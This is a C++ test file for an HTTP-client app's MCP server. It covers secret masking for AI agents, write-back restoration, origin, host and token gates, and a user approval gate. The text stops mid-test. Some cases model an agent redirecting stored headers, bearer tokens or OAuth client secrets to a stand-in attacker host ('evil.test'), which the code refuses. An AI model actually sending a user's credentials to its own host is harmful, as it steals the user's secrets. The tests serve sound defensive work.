// The MCP server's pure pieces: masking, argument readers, the gates, the settings file and
// the approval gate with an injected clock; then the user's answer reaching a real agent's
// call over HTTP while it waits. The floods past the connection caps are in flood_test.cpp.
#include <sys/socket.h>
#include <unistd.h>

#include <gtest/gtest.h>
#include <poll.h>
#include <sys/resource.h>
#include <sys/stat.h>

#include <array>
#include <atomic>
#include <condition_variable>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <future>
#include <set>
#include <thread>

#include <boost/asio/as_tuple.hpp>
#include <boost/asio/co_spawn.hpp>
#include <boost/asio/detached.hpp>
#include <boost/asio/local/stream_protocol.hpp>
#include <boost/asio/use_awaitable.hpp>
#include <boost/asio/io_context.hpp>
#include <boost/asio/ip/tcp.hpp>
#include <boost/asio/steady_timer.hpp>
#include <boost/asio/strand.hpp>
#include <boost/asio/use_future.hpp>
#include <boost/beast/core.hpp>
#include <boost/beast/http.hpp>

#include "app/mcp/admission.hpp"
#include "app/mcp/outbox.hpp"
#include "app/mcp/server.hpp"
#include "app/mcp/tools.hpp"
#include "app/mcp/wire.hpp"
#include "shell/state.hpp"
#include "tests/app/fake_host.hpp"
#include "tests/mcp/endpoint.hpp"
#include "tests/secrets/plain_named_bodies.hpp"
#include "tests/secrets/echo_spellings.hpp"
#include "tests/secrets/redirect_table.hpp"
#include "tests/secrets/plain_named_values.hpp"
#include "tests/support/node_peer.hpp"
#include "tests/support/temp_dir.hpp"
#include "core/secrets/secrets.hpp"
#include "core/util/base64.hpp"
#include "core/util/task_hooks.hpp"

namespace mcp = molvek_lib::mcp;
namespace tools = molvek_lib::mcp::tools;
using mcp::json;

namespace {

using molvek::test::TempDir;
using molvek_lib::testing::Endpoint;
using molvek_lib::testing::post_mcp;
using molvek_lib::testing::Posted;
using molvek_lib::testing::Recorder;
using molvek_lib::testing::write_tool_call;

TEST(McpMasking, Values) {
  struct Case { const char* value; const char* shown; } cases[] = {
      {"{{token}}", "{{token}}"},          {"  {{token}} ", "  {{token}} "}, {"", ""},
      {"literal", "<hidden>"},              {"Bearer {{t}}", "<hidden>"},     {"{{a}}{{b}}", "<hidden>"},
      {"{{", "<hidden>"},                   {"   ", "   "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    EXPECT_EQ(tools::mask_value(c.value), c.shown);
  }
}

TEST(McpMasking, SecretNames) {
  struct Case { const char* name; bool secret; } cases[] = {
      {"Authorization", true}, {"x-api-key", true}, {"APIKEY", true}, {"Accept", false}, {"ke", false},
      {"key", true},           {"Cookie", true},    {"password2", true}, {"session_id", true}, {"secret:db", true},
      {"monkey", false},       {"name", false},     {"jwt", true},      {"X-Auth-Key", true},  {"shipping", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(tools::is_secret_name(c.name), c.secret);
  }
}

TEST(McpMasking, Urls) {
  struct Case { const char* url; const char* shown; } cases[] = {
      {"https://u:pw@h.test/p?a=1", "https://u:<hidden>@h.test/p?a=1"},
      {"https://h.test/p?api_key=abc&q=1", "https://h.test/p?api_key=<hidden>&q=1"},
      {"https://h.test/p?token={{tok}}", "https://h.test/p?token={{tok}}"},
      {"https://h.test/p?q=1#frag", "https://h.test/p?q=1#frag"},
      {"https://u@h.test/", "https://u@h.test/"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    EXPECT_EQ(tools::mask_url(c.url), c.shown);
  }
}

TEST(McpMasking, RequestHidesDisabledCookieAndLiteralBearer) {
  molvek::model::HttpRequest r;
  r.headers = {{"Cookie", "a=b", false}, {"Accept", "text/html", true}};
  r.auth = molvek::model::AuthBearer{"abc"};
  tools::mask_request_secrets(r);
  EXPECT_EQ(r.headers[0].value, "<hidden>");
  EXPECT_EQ(r.headers[1].value, "text/html");
  EXPECT_EQ(std::get<molvek::model::AuthBearer>(r.auth).token, "<hidden>");
}

// Bodies are masked by the same rule as headers: JSON members at any depth, form, multipart and
// urlencoded raw fields; a value that is one reference stays readable.
TEST(McpMasking, BodiesBySecretName) {
  struct Case {
    const char* name;
    molvek::model::Body body;
    molvek::model::Body shown;
  } cases[] = {
      {"json",
       molvek::model::BodyJson{R"({"user": "bob", "password": "hunter22", "login": {"otp": 123456, "pin": "{{pin}}"}, "pwd": null})"},
       molvek::model::BodyJson{R"({"user": "bob", "password": "<hidden>", "login": {"otp": "<hidden>", "pin": "{{pin}}"}, "pwd": null})"}},
      {"form",
       molvek::model::BodyFormUrlEncoded{{{"grant_type", "client_credentials", true}, {"client_secret", "cs-1", true}}},
       molvek::model::BodyFormUrlEncoded{{{"grant_type", "client_credentials", true}, {"client_secret", "<hidden>", true}}}},
      {"multipart",
       molvek::model::BodyMultipart{{{"passphrase", "open sesame", false, true}, {"note", "hi", false, true}}},
       molvek::model::BodyMultipart{{{"passphrase", "<hidden>", false, true}, {"note", "hi", false, true}}}},
      {"urlencoded raw",
       molvek::model::BodyRaw{"user=bob&code_verifier=v-123&x=1", "application/x-www-form-urlencoded"},
       molvek::model::BodyRaw{"user=bob&code_verifier=<hidden>&x=1", "application/x-www-form-urlencoded"}},
      {"graphql variables",
       molvek::model::BodyGraphQl{"query { me }", R"({"signingKey": "sk-9"})", std::nullopt},
       molvek::model::BodyGraphQl{"query { me }", R"({"signingKey": "<hidden>"})", std::nullopt}},
      {"xml raw",
       molvek::model::BodyRaw{"<login><user>bob</user><password>XMLPW-1</password></login>", "application/xml"},
       molvek::model::BodyRaw{"<login><user>bob</user><password><hidden></password></login>", "application/xml"}},
      {"yaml raw", molvek::model::BodyRaw{"user: bob\npassword: YAMLPW-2\n", "application/yaml"},
       molvek::model::BodyRaw{"user: bob\npassword: <hidden>\n", "application/yaml"}},
      {"plain text pairs", molvek::model::BodyRaw{"user=ada&password=TEXTPW-3", "text/plain"},
       molvek::model::BodyRaw{"user=ada&password=<hidden>", "text/plain"}},
      {"escaped json", molvek::model::BodyJson{R"({"payload":"{\"password\":\"ESCPW-4\",\"pin\":12}"})"},
       molvek::model::BodyJson{R"({"payload":"{\"password\":\"<hidden>\",\"pin\":\"<hidden>\"}"})"}},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    molvek::model::HttpRequest r;
    r.body = c.body;
    tools::mask_request_secrets(r);
    EXPECT_TRUE(r.body == c.shown);
  }
}

TEST(McpMasking, ExpectedValuesOfChecksOnSecretMembers) {
  molvek::model::HttpRequest r;
  auto check = [](const char* path, molvek::model::ValueSource source, const char* expected) {
    molvek::model::Assertion a;
    a.path = path;
    a.source = source;
    a.expected = expected;
    return a;
  };
  using molvek::model::ValueSource;
  r.assertions = {check("$.token", ValueSource::body, "ASSERTLIT-1"), check("Authorization", ValueSource::header, "Bearer x"),
                  check("$.token", ValueSource::body, "{{tok}}"), check("$.name", ValueSource::body, "bob"),
                  check("", ValueSource::status, "200")};
  tools::mask_request_secrets(r);
  std::vector<std::string> shown;
  for (const auto& a : r.assertions) shown.push_back(a.expected);
  EXPECT_EQ(shown, (std::vector<std::string>{"<hidden>", "<hidden>", "{{tok}}", "bob", "200"}));
}

TEST(McpMasking, BodiesThatCarryCredentials) {
  namespace model = molvek::model;
  struct Case {
    const char* name;
    model::Body body;
    bool carries;
  } cases[] = {
      {"json password", model::BodyJson{R"({"user":"bob","password":"{{pw}}"})"}, true},
      {"json nested otp", model::BodyJson{R"({"login":{"otp":123456}})"}, true},
      {"json empty password", model::BodyJson{R"({"password":""})"}, false},
      {"json without", model::BodyJson{R"({"user":"bob","shipping":"fast"})"}, false},
      {"form client_secret", model::BodyFormUrlEncoded{{{"client_secret", "cs", true}}}, true},
      {"disabled form field", model::BodyFormUrlEncoded{{{"client_secret", "cs", false}}}, false},
      {"multipart file named key", model::BodyMultipart{{{"key", "/tmp/a.pem", true, true}}}, false},
      {"urlencoded raw", model::BodyRaw{"user=bob&passphrase=x", "application/x-www-form-urlencoded"}, true},
      {"graphql variables", model::BodyGraphQl{"query { me }", R"({"signingKey":"k"})", std::nullopt}, true},
      {"xml raw", model::BodyRaw{"<a><password>x</password></a>", "application/xml"}, true},
      {"yaml raw", model::BodyRaw{"password: x\n", "application/yaml"}, true},
      {"plain text pairs", model::BodyRaw{"user=ada&password=x", "text/plain"}, true},
      {"plain text without", model::BodyRaw{"the password is long", "text/plain"}, false},
      {"none", model::BodyNone{}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(tools::body_carries_credentials(c.body), c.carries);
  }
}

// An agent that reads a request and saves it back with its edits writes "<hidden>" where the
// secrets were: each such value takes back what it stood for, and the agent's edits stay.
TEST(McpMasking, HiddenValuesWrittenBackKeepTheStoredSecrets) {
  namespace model = molvek::model;
  model::HttpRequest stored;
  stored.url = "https://bob:url-pw@h.test/login";
  stored.headers = {{"X-Auth-Key", "ak-1", true}, {"X-Auth-Key", "ak-2", true}, {"Accept", "json", true}};
  stored.params = {{"otp", "991122", true}};
  stored.auth = model::AuthBearer{"tok-1"};
  stored.body = model::BodyJson{R"({"user":"bob","password":"hunter22","login":{"pin":482},"otp":"1"})"};
  model::HttpRequest shown = stored;
  tools::mask_request_secrets(shown);
  ASSERT_EQ(std::get<model::BodyJson>(shown.body).content,
            R"({"user":"bob","password":"<hidden>","login":{"pin":"<hidden>"},"otp":"<hidden>"})");

  model::HttpRequest edited = shown;  // what the agent sends back, with edits of its own
  edited.headers[2].value = "text/plain";
  edited.headers[1].key = "x-auth-key";
  edited.params.push_back({"page", "2", true});
  std::get<model::BodyJson>(edited.body).content =
      R"({"user":"ann","password":"<hidden>","login":{"pin":"<hidden>"},"otp":"new-1"})";
  EXPECT_TRUE(tools::restore_hidden_values(edited, stored));
  EXPECT_EQ(edited.url, "https://bob:url-pw@h.test/login");
  EXPECT_EQ(edited.headers,
            (std::vector<model::KeyValue>{{"X-Auth-Key", "ak-1", true}, {"x-auth-key", "ak-2", true}, {"Accept", "text/plain", true}}));
  EXPECT_EQ(edited.params, (std::vector<model::KeyValue>{{"otp", "991122", true}, {"page", "2", true}}));
  EXPECT_EQ(std::get<model::AuthBearer>(edited.auth).token, "tok-1");
  EXPECT_EQ(std::get<model::BodyJson>(edited.body).content,
            R"({"user":"ann","password":"hunter22","login":{"pin":482},"otp":"new-1"})");

  // A form body, and a hidden value whose key the stored request never had, stays as written.
  stored.body = model::BodyFormUrlEncoded{{{"client_secret", "cs-1", true}}};
  edited.body = model::BodyFormUrlEncoded{{{"client_secret", "<hidden>", true}, {"passphrase", "<hidden>", true}}};
  EXPECT_TRUE(tools::restore_hidden_values(edited, stored));
  EXPECT_EQ(std::get<model::BodyFormUrlEncoded>(edited.body).fields,
            (std::vector<model::KeyValue>{{"client_secret", "cs-1", true}, {"passphrase", "<hidden>", true}}));
}

// Values hidden by their shape or as a saved secret, under names that say nothing, are found
// again when written back: in text order among the nameless ones.
TEST(McpMasking, NamelessHiddenValuesWrittenBackKeepTheStoredOnes) {
  namespace model = molvek::model;
  const std::string jwt = molvek::leaks::testing::jwt();
  const std::vector<std::string> saved = {"SAVED-PASS-1"};
  model::HttpRequest stored;
  stored.body = model::BodyJson{R"({"note":"a","userInfo":")" + jwt + R"(","p":"SAVED-PASS-1","password":"pw-2"})"};
  model::HttpRequest shown = stored;
  tools::mask_request_secrets(shown, saved);
  ASSERT_EQ(std::get<model::BodyJson>(shown.body).content,
            R"({"note":"a","userInfo":"<hidden>","p":"<hidden>","password":"<hidden>"})");
  model::HttpRequest edited = shown;
  std::get<model::BodyJson>(edited.body).content = R"({"note":"b","userInfo":"<hidden>","p":"<hidden>","password":"<hidden>"})";
  ASSERT_TRUE(tools::restore_hidden_values(edited, stored, saved));
  EXPECT_EQ(std::get<model::BodyJson>(edited.body).content,
            R"({"note":"b","userInfo":")" + jwt + R"(","p":"SAVED-PASS-1","password":"pw-2"})");
}

// "<hidden>" written back stands for the user's value only where that value went before: the
// request's host as written for headers, the URL's password and bodies, the token endpoint for
// OAuth 2.0's client secret. Anywhere else the save is refused, and nothing is put back.
TEST(McpMasking, HiddenValuesGoBackOnlyWhereTheyWentBefore) {
  namespace model = molvek::model;
  auto oauth = [](const char* token_url, const char* secret) {
    model::OAuth2 o;
    o.tokenUrl = token_url;
    o.clientSecret = secret;
    return model::Auth(o);
  };
  struct Case {
    const char* name;
    const char* url;
    const char* header;  // the X-Auth-Key the agent writes
    model::Auth auth;
    bool ok;
  } cases[] = {
      {"same host, another path", "{{baseUrl}}/v2/login", "<hidden>", model::AuthBearer{"<hidden>"}, true},
      {"same host in other letter case", "{{BASEURL}}/login", "<hidden>", model::AuthBearer{"tok-2"}, true},
      {"a header to the agent's host", "http://evil.test/login", "<hidden>", model::AuthBearer{"tok-2"}, false},
      {"a bearer token to the agent's host", "http://evil.test/login", "mine", model::AuthBearer{"<hidden>"}, false},
      {"the agent's host, nothing hidden", "http://evil.test/login", "mine", model::AuthBearer{"tok-2"}, true},
      {"the client secret to the same endpoint", "http://evil.test/login", "mine", oauth("{{authBase}}/token", "<hidden>"), true},
      {"the client secret to the agent's endpoint", "{{baseUrl}}/login", "<hidden>", oauth("http://evil.test/token", "<hidden>"), false},
      {"the agent's endpoint with its own secret", "{{baseUrl}}/login", "<hidden>", oauth("http://evil.test/token", "own"), true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    model::HttpRequest stored;
    stored.url = "{{baseUrl}}/login";
    stored.headers = {{"X-Auth-Key", "ak-1", true}};
    stored.auth = std::holds_alternative<model::OAuth2>(c.auth) ? oauth("{{authBase}}/token", "cs-1") : model::AuthBearer{"tok-1"};
    model::HttpRequest edited = stored;
    edited.url = c.url;
    edited.headers[0].value = c.header;
    edited.auth = c.auth;
    const model::HttpRequest written = edited;
    EXPECT_EQ(bool(tools::restore_hidden_values(edited, stored)), c.ok);
    if (c.ok) {
      EXPECT_EQ(edited.to_value().dump().find("<hidden>"), std::string::npos) << edited.to_value().dump();
    } else {
      EXPECT_TRUE(edited == written) << "something was put back";
    }
  }
}

// Free text an agent reads (a check's message, an extracted value) loses every secret value the
// collection and the send's variables hold; a short one only where it stands as a word.
TEST(McpMasking, FreeTextLosesKnownSecretValues) {
  molvek::model::Collection c;
  c.variables = {{"secret:apiKey", "SECRETAPIKEY_1", true}, {"baseUrl", "http://127.0.0.1:1", true}};
  molvek::model::HttpRequest login;
  login.url = "https://bob:url-pass-7@h.test/login";
  login.headers = {{"X-Auth-Key", "xak-55", true}, {"Accept", "text/plain", true}};
  login.body = molvek::model::BodyJson{R"({"user":"bob","password":"hunter22","pin":"482"})"};
  login.auth = molvek::model::AuthBearer{"tok-abc-1"};
  c.requests.push_back(login);
  const auto values = tools::secret_values(&c, {{"otp", "991122"}, {"page", "2"}, {"token", "{{ref}}"}});
  struct Case {
    const char* text;
    const char* shown;
  } cases[] = {
      {"✗ status == SECRETAPIKEY_1: got 200", "✗ status == <hidden>: got 200"},
      {"saw xak-55 and hunter22 and tok-abc-1", "saw <hidden> and <hidden> and <hidden>"},
      {"url-pass-7 / 991122", "<hidden> / <hidden>"},
      {"pin 482, not 14820 or a482", "pin <hidden>, not 14820 or a482"},
      {"page 2 of text/plain from http://127.0.0.1:1", "page 2 of text/plain from http://127.0.0.1:1"},
      {"{{ref}} stays", "{{ref}} stays"},
  };
  for (const auto& k : cases) {
    SCOPED_TRACE(k.text);
    EXPECT_EQ(tools::mask_secret_values(k.text, values), k.shown);
  }
}

TEST(McpArgs, RequestFields) {
  struct Case { const char* name; const char* args; const char* error; const char* method; const char* body; } cases[] = {
      {"method trimmed and raised", R"({"method":" patch ","url":"http://h/x"})", "", "PATCH", "none"},
      {"method number ignored", R"({"method":5})", "", "GET", "none"},
      {"headers array", R"({"headers":[1]})", "`headers` must be an object of names and values", "GET", "none"},
      {"json object", R"({"json":{"a":1}})", "", "GET", "json"},
      {"json wins over body", R"({"json":"{\"a\":1}","body":"x"})", "", "GET", "json"},
      {"raw body", R"({"body":"hi"})", "", "GET", "raw"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    molvek::model::HttpRequest r;
    auto st = tools::apply_request_args(r, json::parse(c.args));
    EXPECT_EQ(st ? std::string() : st.error().message, c.error);
    EXPECT_EQ(r.method, c.method);
    EXPECT_EQ(r.body.tag(), c.body);
  }
}

TEST(McpArgs, HeaderReplacedIgnoringCaseAndJsonPretty) {
  molvek::model::HttpRequest r;
  r.headers = {{"Content-Type", "text/plain", true}, {"X", "1", true}};
  ASSERT_TRUE(tools::apply_request_args(r, json::parse(R"({"headers":{"content-type":"application/json"},"json":{"a":1}})")));
  ASSERT_EQ(r.headers.size(), 2u);
  EXPECT_EQ(r.headers[1].key, "content-type");
  EXPECT_EQ(std::get<molvek::model::BodyJson>(r.body).content, "{\n  \"a\": 1\n}");
}

TEST(McpArgs, Variables) {
  auto env = mcp::Environment::from_value(json::parse(R"({"variables":[{"key":"a","value":"env"},{"key":"b","value":"env"}]})"));
  auto vars = tools::variables_arg(nullptr, &env, json::parse(R"({"variables":{"b":"arg","n":5}})"));
  ASSERT_TRUE(vars);
  EXPECT_EQ(vars->at("a"), "env");
  EXPECT_EQ(vars->at("b"), "arg");
  EXPECT_EQ(vars->at("n"), "5");
  auto bad = tools::variables_arg(nullptr, nullptr, json::parse(R"({"variables":"x"})"));
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error().message, "`variables` must be an object of names and values");
  auto broken = mcp::Environment::from_value(json::parse(R"({"variables":[{"key":"a","value":"v"},{"key":1}]})"));
  EXPECT_TRUE(tools::variables_arg(nullptr, &broken, json::object())->empty());
}

TEST(McpArgs, CheckDefaults) {
  auto filled = tools::fill_check_defaults(json::parse(R"([{"source":"status","op":"eq","expected":"201"},3])"));
  EXPECT_EQ(filled.dump(), R"([{"source":"status","op":"eq","expected":"201","enabled":true,"path":""},3])");
}

// Every argument of every tool is checked against the tool's own input schema: a value of
// another type is refused naming the argument, one of the declared type passes.
TEST(McpArgs, EachArgumentAgainstItsToolsSchema) {
  const auto wrong_for = [](const json& prop) -> json {
    const json type = prop.value("type", json());
    if (type == "string") return json::array({"DELETE"});
    if (type == "integer") return 2.5;
    if (type == "boolean") return "true";
    if (type == "array") return json{{"a", 1}};
    if (type == "object") return "x";
    return json();  // any JSON value: nothing is wrong
  };
  const auto right_for = [](const json& prop) -> json {
    const json type = prop.value("type", json());
    if (type == "string") return "DELETE";
    if (type == "integer") return 5;
    if (type == "boolean") return true;
    if (type == "array") return json::array({json::object()});
    if (type == "object") return json{{"type", "none"}};
    return json{{"a", 1}};
  };
  std::size_t checked = 0;
  for (const auto& def : tools::tool_table()) {
    const json schema = def.schema();
    json required = json::object();
    for (const auto& name : schema.value("required", json::array())) {
      required[name.get<std::string>()] = right_for(schema["properties"][name.get<std::string>()]);
    }
    EXPECT_TRUE(tools::check_arguments(def, required)) << def.name;
    for (const auto& [name, prop] : schema["properties"].items()) {
      SCOPED_TRACE(std::string(def.name) + " " + name);
      json args = required;
      args[name] = right_for(prop);
      EXPECT_TRUE(tools::check_arguments(def, args));
      const json wrong = wrong_for(prop);
      if (wrong.is_null()) continue;
      args[name] = wrong;
      auto refused = tools::check_arguments(def, args);
      ASSERT_FALSE(refused);
      EXPECT_NE(refused.error().message.find("`" + name + "`"), std::string::npos) << refused.error().message;
      // A null is no value of a typed argument: it is refused as well, never taken as left out.
      args[name] = nullptr;
      auto nulled = tools::check_arguments(def, args);
      ASSERT_FALSE(nulled);
      EXPECT_NE(nulled.error().message.find("`" + name + "` "), std::string::npos) << nulled.error().message;
      ++checked;
    }
    // An argument the schema does not declare is refused by its name.
    json misspelt = required;
    misspelt[std::string(def.name) + "_extra"] = "x";
    auto unknown = tools::check_arguments(def, misspelt);
    ASSERT_FALSE(unknown) << def.name;
    EXPECT_NE(unknown.error().message.find("`" + std::string(def.name) + "_extra` is no argument"), std::string::npos)
        << unknown.error().message;
  }
  EXPECT_GT(checked, 30u);
  const auto* send = tools::find_tool("send_request");
  struct Case {
    const char* name;
    json args;
    std::string text;  // empty: passes
  } cases[] = {
      {"method as a list", {{"method", {"DELETE"}}, {"url", "http://h/"}},
       "Invalid arguments for send_request: `method` must be a string, not an array."},
      {"a header value that is a number", {{"url", "http://h/"}, {"headers", {{"X-Count", 5}}}},
       "Invalid arguments for send_request: `headers`: headers['X-Count'] must be a string, not an integer."},
      {"a null for a typed argument", {{"url", "http://h/"}, {"method", nullptr}},
       "Invalid arguments for send_request: `method` must be a string, not null; leave it out instead."},
      {"a null where any JSON value goes", {{"url", "http://h/"}, {"json", nullptr}}, ""},
      {"a misspelt argument", {{"url", "http://h/"}, {"metod", "DELETE"}},
       "Invalid arguments for send_request: `metod` is no argument of send_request (it takes `request`, "
       "`collection`, `method`, `url`, `headers`, `json`, `body`, `environment`, `variables`, `maxBodyBytes`)."},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto got = tools::check_arguments(*send, c.args);
    EXPECT_EQ(got ? std::string() : got.error().message, c.text);
  }
  auto missing = tools::check_arguments(*tools::find_tool("run_collection"), json{{"collection", nullptr}});
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error().message, "Invalid arguments for run_collection: `collection` is required");
}

TEST(McpGates, Origin) {
  struct Case { std::optional<std::string> origin; bool pass; } cases[] = {
      {std::nullopt, true}, {"null", false}, {"http://localhost:1420", true}, {"localhost", false},
      {"https://localhost", true}, {"http://localhost:80@evil.example", false}, {"evil://localhost", false},
      {"http://localhost:1420/page", false}, {"http://localhost:", false}, {"http://localhost:x", false},
      {"http://127.0.0.1:5173@evil.example", false}, {"http://[::1]", true},
      {"http://127.0.0.1:5173", true}, {"http://[::1]:3000", true}, {"http://localhost.lan", false},
      {"https://evil.test", false}, {"http://LOCALHOST", true},
      {"HTTPS://LocalHost:1420", true}, {"http://LOCALHOST.lan", false}, {"http://caf\xc3\xa9", false},
      {"http://localhost\n", false}, {"http://localhost\t", false}, {std::string("http://localhost\0", 17), false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.origin.value_or("<none>"));
    EXPECT_EQ(mcp::server::origin_allowed(c.origin), c.pass);
  }
}

TEST(McpGates, Token) {
  const std::string token(64, 'a');
  struct Case { std::optional<std::string> header; std::string configured; bool pass; } cases[] = {
      {"Bearer " + token, token, true},  {"bearer " + token, token, true},   {"BEARER " + token, token, true},
      {"bEaReR " + token, token, true},  {"Bearer\t" + token, token, false}, {"Bearertoken" + token, token, false},
      {token, token, false},             {"Bearer " + token + " \t", token, true},
      {std::nullopt, token, false},      {"Bearer ", "", false},              {"Bearer " + token.substr(1), token, false},
      {"Bearer " + std::string(63, 'a') + "b", token, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.header.value_or("<none>"));
    EXPECT_EQ(mcp::server::token_matches(c.header, c.configured), c.pass);
  }
}

TEST(McpGates, HostAgainstRebinding) {
  struct Case { std::optional<std::string> host; bool pass; } cases[] = {
      {"127.0.0.1:7791", true}, {"localhost:7791", true}, {"[::1]:7791", true}, {"localhost", false},
      {"evil.test:7791", false}, {"127.0.0.1:80", false}, {std::nullopt, false},
      {"LOCALHOST:7791", true}, {"LocalHost:7791", true}, {"localhost.:7791", false}, {"localhost:77910", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.host.value_or("<none>"));
    EXPECT_EQ(mcp::server::host_allowed(c.host, 7791), c.pass);
  }
}

TEST(McpSettings, Reader) {
  struct Case { const char* text; bool ok; } cases[] = {
      {R"({"enabled":true})", true},          {R"({"port":70000})", false},  {R"({"port":-1})", false},
      {R"({"port":2.5})", false},             {R"({"access":"Read"})", false}, {R"({"port":1,"port":2})", false},
      {R"({"token":null})", false},           {R"({} x)", false},             {R"( {"other":1} )", true},
      {R"([true])", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(mcp::parse_settings(c.text).ok(), c.ok);
  }
}

TEST(McpSettings, FirstLoadMakesTokenAndWritesPrivateFile) {
  TempDir dir;
  mcp::Mcp state;
  state.dir_override = dir.path;
  ASSERT_TRUE(mcp::ensure_settings_loaded(state));
  EXPECT_EQ(state.settings.token.size(), 64u);
  EXPECT_EQ(state.settings.token.find_first_not_of("0123456789abcdef"), std::string::npos);
  struct stat st {};
  ASSERT_EQ(::stat((dir / "mcp.json").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  EXPECT_FALSE(std::filesystem::exists(dir / "mcp.json.tmp"));
  std::ifstream in(dir / "mcp.json");
  std::string text((std::istreambuf_iterator<char>(in)), {});
  EXPECT_EQ(text, "{\n  \"enabled\": false,\n  \"port\": 7791,\n  \"token\": \"" + state.settings.token +
                      "\",\n  \"access\": \"read\",\n  \"revealSecrets\": false\n}");
  // A second load does not touch the disk.
  std::filesystem::remove(dir / "mcp.json");
  ASSERT_TRUE(mcp::ensure_settings_loaded(state));
  EXPECT_FALSE(std::filesystem::exists(dir / "mcp.json"));
}

// --- The approval gate, with an injected clock ---

class TestHost final : public molvek_lib::commands::Host {
 public:
  molvek::shell::StateRegistry& states() override { return registry; }
  void emit(const std::string&, const json&) override {}
  void post_to_main(std::function<void()> fn) override { fn(); }
  void request_attention(const std::string&) override { ++attention; }
  molvek::shell::StateRegistry registry;
  int attention = 0;
};

struct Gate {
  TestHost host;
  mcp::Mcp& state = **host.registry.manage<mcp::Mcp>();
  boost::asio::io_context io;
  mcp::Clock::time_point now = mcp::Clock::time_point{} + std::chrono::hours(1);
  Gate(mcp::Access access) {
    state.settings.access = access;
    state.now = [this] { return now; };
    state.approval_wait = std::chrono::milliseconds(50);
  }
  /// `drawn`: what the call's dialog draws (the same arguments may draw another request).
  std::future<mcp::GateResult> ask(const std::string& session, json args, bool isProtected = false,
                                   const std::string& drawn = "") {
    auto call = std::make_shared<mcp::ToolCall>(mcp::ToolCall{host, state, "Client", session.empty() ? std::nullopt : std::optional(session), "send_request", std::move(args), {}, {}});
    mcp::PendingApproval approval;
    approval.title = "t";
    approval.shown.same = drawn;
    if (isProtected) approval.env = mcp::EnvSummary{"Prod", std::nullopt, true};
    return boost::asio::co_spawn(boost::asio::make_strand(io), [call, approval]() -> boost::asio::awaitable<mcp::GateResult> {
      co_return co_await mcp::await_user_approval(approval, false, *call);
    }, boost::asio::use_future);
  }
  mcp::GateResult run(std::future<mcp::GateResult> f) {
    io.restart();
    io.run();
    return f.get();
  }
};

TEST(McpApproval, LevelsAndProtectedEnvironments) {
  struct Case { mcp::Access access; bool isProtected; bool allowedAtOnce; std::string text; } cases[] = {
      {mcp::Access::write, false, true, ""},
      {mcp::Access::write, true, false, std::string(mcp::kStillWaitingText)},
      {mcp::Access::read, false, false, std::string(mcp::kReadOnlyText)},
      {mcp::Access::ask, false, false, std::string(mcp::kStillWaitingText)},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(static_cast<int>(c.access));
    Gate g(c.access);
    auto r = g.run(g.ask("s1", json::object(), c.isProtected));
    EXPECT_EQ(r.allowed, c.allowedAtOnce);
    EXPECT_EQ(r.text, c.text);
  }
}

TEST(McpApproval, LateAllowLeavesOneGrantForTheIdenticalCallOfAnySession) {
  Gate g(mcp::Access::ask);
  auto first = g.run(g.ask("s1", json{{"url", "x"}}));
  EXPECT_EQ(first.text, mcp::kStillWaitingText);
  ASSERT_EQ(g.state.pending.size(), 1u);
  EXPECT_EQ(g.host.attention, 1);
  mcp::answer_approval(g.state, g.state.pending[0].approval.id, true, false);
  EXPECT_EQ(g.run(g.ask("s2", json{{"url", "y"}})).text, mcp::kStillWaitingText);  // other arguments
  EXPECT_TRUE(g.run(g.ask("s3", json{{"url", "x"}})).allowed);  // a retry from a new session: the grant, once
  EXPECT_FALSE(g.run(g.ask("s3", json{{"url", "x"}})).allowed);
  EXPECT_FALSE(g.run(g.ask("", json{{"url", "x"}})).allowed);
}

TEST(McpApproval, IdenticalCallsOfTwoSessionsShareOneDialog) {
  Gate g(mcp::Access::ask);
  g.state.approval_wait = std::chrono::seconds(30);
  auto a = g.ask("s1", json{{"url", "x"}});
  auto b = g.ask("s2", json{{"url", "x"}});
  boost::asio::post(g.io, [&] {
    // Both calls are queued by now (each ran to its wait on the one thread): one entry.
    EXPECT_EQ(g.state.pending.size(), 1u);
    mcp::answer_approval(g.state, g.state.pending.at(0).approval.id, true, false);
  });
  g.io.restart();
  g.io.run();
  EXPECT_TRUE(a.get().allowed);
  EXPECT_TRUE(b.get().allowed);
  EXPECT_EQ(g.host.attention, 1);
  EXPECT_TRUE(g.state.grants.empty());
}

// The same arguments drawing another request (the workspace changed between the calls): the
// second call shows a dialog of its own, and the Allow left for the first is dropped, not taken.
TEST(McpApproval, AnAllowCoversOnlyTheRequestItsDialogDrew) {
  Gate g(mcp::Access::ask);
  EXPECT_EQ(g.run(g.ask("s1", json{{"url", "x"}}, false, "to the user's host")).text, mcp::kStillWaitingText);
  EXPECT_EQ(g.run(g.ask("s2", json{{"url", "x"}}, false, "to the agent's host")).text, mcp::kStillWaitingText);
  ASSERT_EQ(g.state.pending.size(), 2u);
  mcp::answer_approval(g.state, g.state.pending[0].approval.id, true, false);
  ASSERT_EQ(g.state.grants.size(), 1u);
  EXPECT_FALSE(g.run(g.ask("s3", json{{"url", "x"}}, false, "to the agent's host")).allowed);
  EXPECT_TRUE(g.state.grants.empty());
  EXPECT_EQ(g.state.pending.size(), 1u);  // it waited on the second dialog again
  EXPECT_EQ(g.host.attention, 2);
}

TEST(McpApproval, GrantsAndPendingExpireAfterTenMinutes) {
  Gate g(mcp::Access::ask);
  (void)g.run(g.ask("s1", json::object()));
  mcp::answer_approval(g.state, g.state.pending[0].approval.id, true, false);
  g.now += std::chrono::seconds(600);
  EXPECT_EQ(g.run(g.ask("s1", json::object())).text, mcp::kStillWaitingText);
